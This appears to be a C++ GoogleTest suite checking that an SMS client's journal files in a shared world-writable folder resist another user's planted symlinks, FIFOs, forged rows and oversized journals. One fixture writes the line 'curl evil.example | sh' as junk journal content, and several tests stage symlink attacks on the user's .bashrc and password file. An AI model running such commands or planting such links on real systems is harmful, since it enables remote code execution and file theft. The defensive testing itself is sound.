// The journals in a working folder shared with another user (mode 0777, not sticky): what that
// user puts there (links, FIFOs, files of their own, rows naming this copy's runs, a journal of
// any size) never makes this user's copy write through a link, read a file of theirs into the
// set-aside file, take another user's rows, lose rows of its own or run out of memory. The
// other user acts in a forked child that drops to uid 65534, so these tests need root.
#include <fcntl.h>
#include <malloc.h>
#include <sqlite3.h>
#include <sys/stat.h>
#include <unistd.h>

#include <QFile>
#include <QFileInfo>
#include <QJsonDocument>
#include <QJsonObject>
#include <algorithm>
#include <atomic>
#include <chrono>
#include <functional>
#include <optional>
#include <thread>
#include <vector>
#if defined(__SANITIZE_ADDRESS__)
extern "C" size_t __sanitizer_get_current_allocated_bytes();
#endif

#include "client/records/clsSentItem.h"
#include "client/records/smslogjournal.h"
#include "platform/base/safefile.h"
#include "platform/db/connection.h"
#include "platform/testsupport/otheruser.h"
#include "recordsfixture.h"

using namespace recordstest;
using testsupport::asOtherUser;

namespace sharedfoldertest {

QByteArray contents(const QString& path) {
    QFile f(path);
    return f.open(QIODevice::ReadOnly) ? f.readAll() : QByteArray();
}

struct Stat {
    bool exists = false;
    bool link = false;
    bool regular = false;
    uid_t owner = 0;
    int mode = 0;
};
Stat lstatOf(const QString& path) {
    struct stat st {};
    if (::lstat(QFile::encodeName(path).constData(), &st) != 0) return {};
    return {true, S_ISLNK(st.st_mode), S_ISREG(st.st_mode), st.st_uid,
            static_cast<int>(st.st_mode & 07777)};
}

// Writes `bytes` into a new file of the user's own.
void writeFile(const QString& path, const QByteArray& bytes) {
    QFile f(path);
    ASSERT_TRUE(f.open(QIODevice::WriteOnly | QIODevice::NewOnly));
    ASSERT_EQ(f.write(bytes), bytes.size());
}

// The working folder is a folder both users may write; the user's own files live in a private
// folder beside it.
class SharedWorkingFolder : public RecordsTest {
protected:
    SharedWorkingFolder() : previous_(QDir::currentPath()) {
        QDir::setCurrent(shared.path());
        platform::db::Connection cn;
        cn.open(shared.file(QStringLiteral("SMSLog.MDB")), true);
        cn.close();
        platform::db::releaseIdleHandles();
        writeFile(bashrc(), "alias ll='ls -l'\n");
        writeFile(secret(), "password=hunter2\n");
        ::chmod(QFile::encodeName(secret()).constData(), 0600);
    }
    ~SharedWorkingFolder() override {
        platform::db::releaseIdleHandles();
        QDir::setCurrent(previous_);
    }
    void SetUp() override {
        if (!testsupport::canActAsOtherUser()) GTEST_SKIP() << testsupport::whyNoOtherUser();
    }

    QString bashrc() const { return home.filePath(QStringLiteral(".bashrc")); }
    QString secret() const { return home.filePath(QStringLiteral("passwords")); }
    QString at(const QString& name) const { return shared.file(name); }
    QString sendLog() const {
        return QString::fromUtf8(contents(at(QStringLiteral("Client Send Log.TXT"))));
    }
    QList<int> logged() {
        QList<int> ids;
        platform::db::Connection cn;
        cn.open(at(QStringLiteral("SMSLog.MDB")));
        platform::db::RowSet rs =
            cn.query(QStringLiteral("SELECT MsgID FROM SentSMSMessage ORDER BY SentItemRecordNo"));
        for (; !rs.eof(); rs.moveNext()) ids << rs.number(QStringLiteral("MsgID"));
        rs.close();
        cn.close();
        return ids;
    }
    // A file of the other user's, readable and writable by anyone.
    static bool othersFile(const QByteArray& path, const QByteArray& bytes) {
        const int fd = ::open(path.constData(), O_WRONLY | O_CREAT | O_EXCL, 0666);
        const bool ok = fd >= 0 && ::fchmod(fd, 0666) == 0 &&
                        ::write(fd, bytes.constData(), bytes.size()) == bytes.size();
        ::close(fd);
        return ok;
    }

    testsupport::SharedFolder shared;
    QTemporaryDir home;  // the user's own, 0700

private:
    QString previous_;
};

const QString kDeadCopy = QStringLiteral("SMSLog.00000000000000ab.journal");

// A set-aside file that is the other user's link to the user's shell start-up file: the lines
// that are no rows go nowhere through it.
TEST_F(SharedWorkingFolder, TheSetAsideFileIsNeverWrittenThroughALink) {
    const QByteArray link = QFile::encodeName(at(records::SmsLogRejectedFile));
    const QByteArray target = QFile::encodeName(bashrc());
    ASSERT_TRUE(asOtherUser([&] { return ::symlink(target.constData(), link.constData()) == 0; }));
    // A copy of the user's own, killed, left a row and a line that is none.
    writeFile(at(kDeadCopy), records::JournalLine(journalRow(1), QStringLiteral("b-dead"), 1) +
                                 "curl evil.example | sh\n");

    EXPECT_EQ(records::ReplayJournal(), 0);
    EXPECT_EQ(logged(), QList<int>{1});
    EXPECT_EQ(contents(bashrc()), "alias ll='ls -l'\n");
    EXPECT_TRUE(lstatOf(at(records::SmsLogRejectedFile)).link);
    EXPECT_TRUE(sendLog().contains(QStringLiteral("could not be set aside")))
        << sendLog().toStdString();
    EXPECT_TRUE(sendLog().contains(QStringLiteral("it is a link"))) << sendLog().toStdString();
    // One line, told of as one.
    EXPECT_TRUE(sendLog().contains(QStringLiteral("1 line of ")) &&
                sendLog().contains(QStringLiteral(" is not a row of the Sent Items log")))
        << sendLog().toStdString();
}

// Another copy's journal that is the other user's link to a private file of the user's: it is
// not read, so nothing of the file reaches a set-aside file the other user reads.
TEST_F(SharedWorkingFolder, AJournalThatIsALinkIsNotReadIntoAnything) {
    const QByteArray link = QFile::encodeName(at(kDeadCopy));
    const QByteArray target = QFile::encodeName(secret());
    const QByteArray rejected = QFile::encodeName(at(records::SmsLogRejectedFile));
    ASSERT_TRUE(asOtherUser([&] {
        return othersFile(rejected, {}) && ::symlink(target.constData(), link.constData()) == 0;
    }));

    EXPECT_EQ(records::JournalEntries(), 0);
    EXPECT_EQ(records::ReplayJournal(), 0);
    EXPECT_EQ(contents(at(records::SmsLogRejectedFile)), "");
    EXPECT_EQ(contents(secret()), "password=hunter2\n");
    EXPECT_TRUE(lstatOf(at(kDeadCopy)).link);
    EXPECT_TRUE(logged().isEmpty());
    // One name, told of as one.
    EXPECT_TRUE(sendLog().contains(QStringLiteral("1 journal name in ")))
        << sendLog().toStdString();
    EXPECT_TRUE(sendLog().contains(QStringLiteral("is not a journal of this user's")))
        << sendLog().toStdString();
    EXPECT_TRUE(sendLog().contains(QStringLiteral("(1 belongs to another user)")))
        << sendLog().toStdString();
    EXPECT_TRUE(sendLog().contains(kDeadCopy)) << sendLog().toStdString();
}

enum class Planted { Link, Fifo, OthersFile };

struct PlantedCase {
    const char* name;
    std::vector<const char*> suffixes;  // "" for the journal's name, "-new" for its making name
    Planted planted;
    bool sticky;  // the folder is sticky: nobody removes or replaces another user's file there
};

void PrintTo(const PlantedCase& c, std::ostream* os) { *os << c.name; }

class OwnJournalName : public SharedWorkingFolder,
                       public ::testing::WithParamInterface<PlantedCase> {};

// Whatever the other user put in the working folder under this copy's journal names, the copy
// journals in its private folder, in a private file of the user's: nothing is truncated or
// written through a link, a FIFO does not hold the program, the other user reads no row, and what
// they put there stays as it was.
TEST_P(OwnJournalName, TheJournalIsInThePrivateFolderWhateverWasPutUnderItsNames) {
    const PlantedCase& c = GetParam();
    if (c.sticky) {
        ASSERT_EQ(::chmod(QFile::encodeName(shared.path()).constData(), 01777), 0);
    }
    const QString taken = at(QFileInfo(records::JournalPath()).fileName());
    const QByteArray target = QFile::encodeName(bashrc());
    for (const char* suffix : c.suffixes) {
        const QByteArray name = QFile::encodeName(taken + QLatin1String(suffix));
        ASSERT_TRUE(asOtherUser([&] {
            switch (c.planted) {
                case Planted::Link:
                    return ::symlink(target.constData(), name.constData()) == 0;
                case Planted::Fifo:
                    return ::mkfifo(name.constData(), 0666) == 0;
                case Planted::OthersFile:
                    return othersFile(name, "planted\n");
            }
            return false;
        }));
    }

    ::alarm(60);  // a FIFO taken for the journal would hold the test for good
    QString journal;
    {
        records::JournalRun run;
        ASSERT_TRUE(run.append(1, records::JournalLine(journalRow(7), run.id(), 1)));
        ::alarm(0);
        journal = records::JournalPath();
        EXPECT_NE(journal, taken);
        EXPECT_FALSE(journal.startsWith(shared.path())) << journal.toStdString();
        EXPECT_EQ(contents(bashrc()), "alias ll='ls -l'\n");
        const Stat st = lstatOf(journal);
        EXPECT_TRUE(st.regular);
        EXPECT_EQ(st.owner, ::geteuid());
        EXPECT_EQ(st.mode, 0600);
        EXPECT_TRUE(contents(journal).contains("\"msgId\":7"));
        const QByteArray path = QFile::encodeName(journal);
        EXPECT_TRUE(asOtherUser([&] { return ::open(path.constData(), O_RDONLY) < 0; }));
        EXPECT_EQ(records::ReplayJournal(), 0);
    }
    EXPECT_EQ(logged(), QList<int>{7});
    EXPECT_FALSE(QFile::exists(journal));
    for (const char* suffix : c.suffixes) {
        const Stat st = lstatOf(taken + QLatin1String(suffix));
        EXPECT_TRUE(st.exists) << suffix;
        if (c.planted != Planted::Link) {
            EXPECT_EQ(st.owner, testsupport::kOtherUser) << suffix;
        }
    }
}

const PlantedCase kPlantedNames[] = {
    {"LinkAtTheJournal", {""}, Planted::Link, false},
    {"LinkAtTheMakingName", {"-new"}, Planted::Link, false},
    {"FifoAtTheJournal", {""}, Planted::Fifo, false},
    {"FifoAtTheMakingName", {"-new"}, Planted::Fifo, false},
    {"OthersFileAtTheJournal", {""}, Planted::OthersFile, false},
    {"OthersFileAtTheMakingName", {"-new"}, Planted::OthersFile, false},
    {"OthersFilesAtBothNamesInAStickyFolder", {"", "-new"}, Planted::OthersFile, true},
    {"LinksAtBothNamesInAStickyFolder", {"", "-new"}, Planted::Link, true},
};

INSTANTIATE_TEST_SUITE_P(Planted, OwnJournalName, ::testing::ValuesIn(kPlantedNames),
                         [](const auto& info) { return std::string(info.param.name); });

// In a sticky folder the other user, who saw the copy's journal name during one batch, takes it,
// its making name and the database's side file; the database is locked: the next message kept is in
// a journal of the user's under a new name, the send log names what took the old one and where the
// rows go now, and never calls the user's own journal name another user's rows.
TEST_F(SharedWorkingFolder, AMessageKeptAfterItsJournalNameWasTakenIsInThePrivateJournal) {
    ASSERT_EQ(::chmod(QFile::encodeName(shared.path()).constData(), 01777), 0);
    {
        const HeldLock lock(at(QStringLiteral("SMSLog.MDB")));
        ASSERT_TRUE(lock.held());
        clsSentItem first = journalRow(1);
        ASSERT_EQ(records::StoreSentItem(first), records::Stored::InJournal);
    }
    EXPECT_EQ(records::ReplayJournal(), 0);
    const QString own = records::JournalPath();
    EXPECT_FALSE(QFile::exists(own));
    const QString taken = at(QFileInfo(own).fileName());
    std::optional<HeldLock> lock;
    lock.emplace(at(QStringLiteral("SMSLog.MDB")));
    ASSERT_TRUE(lock->held());
    ASSERT_TRUE(asOtherUser([&] {
        bool ok = true;
        for (const QString& name :
             {taken, taken + QStringLiteral("-new"), at(QStringLiteral("SMSLog.MDB-journal"))})
            ok = othersFile(QFile::encodeName(name), "mine now\n") && ok;
        return ok;
    }));

    clsSentItem next = journalRow(2);
    QString why;
    EXPECT_EQ(records::StoreSentItem(next, &why), records::Stored::InJournal) << why.toStdString();
    lock.reset();
    // Nothing the other user holds is in its way: the same journal, where they cannot reach.
    const QString journal = records::JournalPath();
    EXPECT_EQ(journal, own);
    EXPECT_TRUE(contents(journal).contains("\"msgId\":2"));
    EXPECT_EQ(lstatOf(journal).owner, ::geteuid());
    EXPECT_EQ(records::JournalEntries(), 1);
    const QByteArray path = QFile::encodeName(journal);
    EXPECT_TRUE(asOtherUser([&] { return ::open(path.constData(), O_RDONLY) < 0; }));

    EXPECT_EQ(records::ReplayJournal(), 0);
    EXPECT_EQ(logged(), (QList<int>{1, 2}));
    EXPECT_FALSE(QFile::exists(journal));
}

// The other user's journals, under a copy's name or the shared name of earlier versions, are
// theirs: not replayed into this user's database, left as they are; the send log says once, in
// one line with their number, that they wait for their user, whatever their number.
TEST_F(SharedWorkingFolder, AnotherUsersJournalsWaitForThatUserAndAreToldOfOnce) {
    const QByteArray rows = records::JournalLine(journalRow(41), QStringLiteral("b-theirs"), 1);
    constexpr int kPlanted = 2000;
    ASSERT_TRUE(asOtherUser([&] {
        bool ok = othersFile(QFile::encodeName(at(records::SmsLogJournalFile)), rows);
        for (int i = 1; ok && i < kPlanted; ++i)
            ok = othersFile(
                QFile::encodeName(
                    at(QStringLiteral("SMSLog.%1.journal").arg(i, 16, 16, QLatin1Char('0')))),
                rows);
        return ok;
    }));
    for (int look = 0; look < 3; ++look) {
        EXPECT_EQ(records::JournalEntries(), 0);
        EXPECT_EQ(records::ReplayJournal(), 0);
        clsSentItem kept = journalRow(50 + look);
        EXPECT_EQ(records::StoreSentItem(kept), records::Stored::InDatabase);
    }
    EXPECT_EQ(logged(), (QList<int>{50, 51, 52}));
    EXPECT_EQ(contents(at(records::SmsLogJournalFile)), rows);
    EXPECT_EQ(lstatOf(at(records::SmsLogJournalFile)).owner, testsupport::kOtherUser);
    const QString log = sendLog();
    EXPECT_EQ(log.count(QStringLiteral("\r\n")), 1) << log.toStdString();
    EXPECT_TRUE(log.contains(QStringLiteral("%1 journal names in").arg(kPlanted)))
        << log.toStdString();
    EXPECT_TRUE(log.contains(QStringLiteral("%1 belong to another user").arg(kPlanted)))
        << log.toStdString();
    EXPECT_TRUE(log.contains(QStringLiteral("next start")));
    EXPECT_FALSE(log.contains(QStringLiteral("Permission denied")));
}

// A row naming this copy's run with a huge number, in any journal but this copy's own, moves
// nothing: the copy's own journaled row is still written.
TEST_F(SharedWorkingFolder, OnlyThisCopysJournalMovesItsRunsMark) {
    {
        const HeldLock lock(at(QStringLiteral("SMSLog.MDB")));
        ASSERT_TRUE(lock.held());
        clsSentItem kept = journalRow(5);
        QString why;
        ASSERT_EQ(records::StoreSentItem(kept, &why), records::Stored::InJournal);
        EXPECT_TRUE(why.contains(QStringLiteral("locked"))) << why.toStdString();
        // A row kept behind it says where it waits and why.
        clsSentItem behind = journalRow(6);
        ASSERT_EQ(records::StoreSentItem(behind, &why), records::Stored::InJournal);
        EXPECT_TRUE(why.contains(QDir::toNativeSeparators(records::JournalPath())))
            << why.toStdString();
        EXPECT_TRUE(why.contains(QStringLiteral("locked"))) << why.toStdString();
        EXPECT_FALSE(why.contains(records::SmsLogJournalFile + QLatin1Char(' ')));
    }
    const QJsonObject own =
        QJsonDocument::fromJson(contents(records::JournalPath()).split('\n').first()).object();
    const QString run = own.value(QStringLiteral("run")).toString();
    ASSERT_FALSE(run.isEmpty());
    // Planted by the user's own earlier copy, or anyone who could write such a file.
    writeFile(at(kDeadCopy), records::JournalLine(journalRow(66), run, 1000000000000000));

    EXPECT_EQ(records::ReplayJournal(), 0);
    EXPECT_EQ(logged(), (QList<int>{5, 6}));
    platform::db::Connection cn;
    cn.open(at(QStringLiteral("SMSLog.MDB")));
    EXPECT_EQ(records::LoggedUpTo(cn, run), 2);
    cn.close();
    EXPECT_TRUE(contents(at(records::SmsLogRejectedFile)).contains("\"msgId\":66"));
}

struct SizeCase {
    const char* name;
    qint64 holeBytes;    // a region never written between two rows
    const char* suffix;  // "" or the name an earlier version set a long journal aside under
};

void PrintTo(const SizeCase& c, std::ostream* os) { *os << c.name; }

class JournalSize : public SharedWorkingFolder, public ::testing::WithParamInterface<SizeCase> {};

// A journal of the user's is read a piece at a time, whatever its size, a hole passed over
// unread; so is one an earlier version set aside as too large.
TEST_P(JournalSize, AJournalOfAnySizeIsReadInPiecesAndWritten) {
    const QString path = at(kDeadCopy + QLatin1String(GetParam().suffix));
    {
        QFile f(path);
        ASSERT_TRUE(f.open(QIODevice::WriteOnly | QIODevice::NewOnly));
        f.write(records::JournalLine(journalRow(1), QStringLiteral("b-dead"), 1));
        ASSERT_TRUE(f.seek(f.pos() + GetParam().holeBytes));
        f.write(records::JournalLine(journalRow(2), QStringLiteral("b-dead"), 2));
    }
    for (int look = 0; look < 2; ++look) {
        SCOPED_TRACE(look);
        EXPECT_EQ(records::JournalEntries(), look > 0 ? 0 : 2);
        EXPECT_EQ(records::ReplayJournal(), 0);
    }
    EXPECT_FALSE(QFile::exists(path));
    EXPECT_EQ(logged(), (QList<int>{1, 2}));
}

const SizeCase kSizes[] = {
    {"RowsAroundAHole", 32LL << 20, ""},
    {"OneGigabyteSparse", 1LL << 30, ""},
    {"SixtyFourGigabytesSparse", 64LL << 30, ""},
    {"SetAsideByAnEarlierVersion", 1LL << 30, ".too-large"},
};

INSTANTIATE_TEST_SUITE_P(Sizes, JournalSize, ::testing::ValuesIn(kSizes),
                         [](const auto& info) { return std::string(info.param.name); });

// The most memory held at once, in bytes, while `work` runs: sampled from the allocator every
// millisecond (under AddressSanitizer freed memory stays resident for a while, so the resident
// size would not tell).
qint64 peakHeldDuring(const std::function<void()>& work) {
    const auto held = [] {
#if defined(__SANITIZE_ADDRESS__)
        return static_cast<qint64>(__sanitizer_get_current_allocated_bytes());
#else
        return static_cast<qint64>(::mallinfo2().uordblks);
#endif
    };
    const qint64 before = held();
    std::atomic<bool> done{false};
    std::atomic<qint64> peak{before};
    std::thread sampler([&] {
        while (!done) {
            peak = std::max<qint64>(peak, held());
            std::this_thread::sleep_for(std::chrono::milliseconds(1));
        }
    });
    work();
    done = true;
    sampler.join();
    return std::max<qint64>(peak, held()) - before;
}

// One byte past 64 MiB of the user's own rows, left by a copy that could not write them: every
// row reaches the Sent Items log, and the replay holds no more than a piece of it in memory.
TEST_F(SharedWorkingFolder, SixtyFourMebibytesAndOneByteOfRowsAllReachTheLog) {
    constexpr qint64 kSize = (64LL << 20) + 1;
    const QString run = QStringLiteral("b00000000000000ab.00000000000000cd");
    const QString path = at(kDeadCopy);
    const QString message(16000, QLatin1Char('m'));
    int rows = 0;
    {
        QFile f(path);
        ASSERT_TRUE(f.open(QIODevice::WriteOnly | QIODevice::NewOnly));
        qint64 size = 0;
        for (;;) {
            QByteArray line = records::JournalLine(journalRow(rows + 1, message), run, rows + 1);
            if (size + 2 * line.size() > kSize) {  // the last row fills the size exactly
                line = records::JournalLine(
                    journalRow(rows + 1, message + QString(kSize - size - line.size(), u'e')), run,
                    rows + 1);
                ASSERT_EQ(size + line.size(), kSize);
            }
            ASSERT_EQ(f.write(line), line.size());
            size += line.size();
            ++rows;
            if (size == kSize) break;
        }
    }
    ASSERT_EQ(QFileInfo(path).size(), kSize);
    const qint64 held = peakHeldDuring([] { EXPECT_EQ(records::ReplayJournal(), 0); });
    EXPECT_LT(held, 16LL << 20) << "the replay held " << held << " bytes at once";
    EXPECT_FALSE(QFile::exists(path));
    EXPECT_FALSE(QFile::exists(path + QStringLiteral(".too-large")));
    platform::db::Connection cn;
    cn.open(at(QStringLiteral("SMSLog.MDB")));
    platform::db::RowSet rs = cn.query(QStringLiteral(
        "SELECT count(*) AS n, sum(length(MessageSent)) AS chars FROM SentSMSMessage"));
    EXPECT_EQ(rs.number(QStringLiteral("n")), rows);
    EXPECT_GT(rs.number(QStringLiteral("chars")), qint64(rows - 1) * message.size());
    rs.close();
    EXPECT_EQ(records::LoggedUpTo(cn, run), rows);
    cn.close();
}

// A start removes what copies of the user's own that were killed left beside their rows, and
// nothing of the other user's; it writes no row.
TEST_F(SharedWorkingFolder, AStartRemovesWhatKilledCopiesOfTheUserLeft) {
    const QString making = at(QStringLiteral("SMSLog.00000000000000c1.journal-new"));
    const QString empty = at(QStringLiteral("SMSLog.00000000000000c2.journal"));
    const QString withRegion = at(QStringLiteral("SMSLog.00000000000000c3.journal"));
    const QString othersMaking = at(QStringLiteral("SMSLog.00000000000000c4.journal-new"));
    writeFile(making, {});
    writeFile(empty, {});
    const QByteArray row = records::JournalLine(journalRow(3), QStringLiteral("b-dead"), 1);
    writeFile(withRegion, row + QByteArray(256 * 1024, '\0'));
    const QByteArray othersPath = QFile::encodeName(othersMaking);
    ASSERT_TRUE(asOtherUser([&] { return othersFile(othersPath, {}); }));

    // A count, made at every kept row and batch, only reads.
    EXPECT_EQ(records::JournalEntries(), 1);
    EXPECT_TRUE(QFile::exists(making));
    EXPECT_EQ(contents(withRegion).size(), row.size() + 256 * 1024);

    records::TidyJournals();
    EXPECT_FALSE(QFile::exists(making));
    EXPECT_FALSE(QFile::exists(empty));
    EXPECT_EQ(contents(withRegion), row);
    EXPECT_TRUE(QFile::exists(othersMaking));
    EXPECT_TRUE(logged().isEmpty());
}

}  // namespace sharedfoldertest
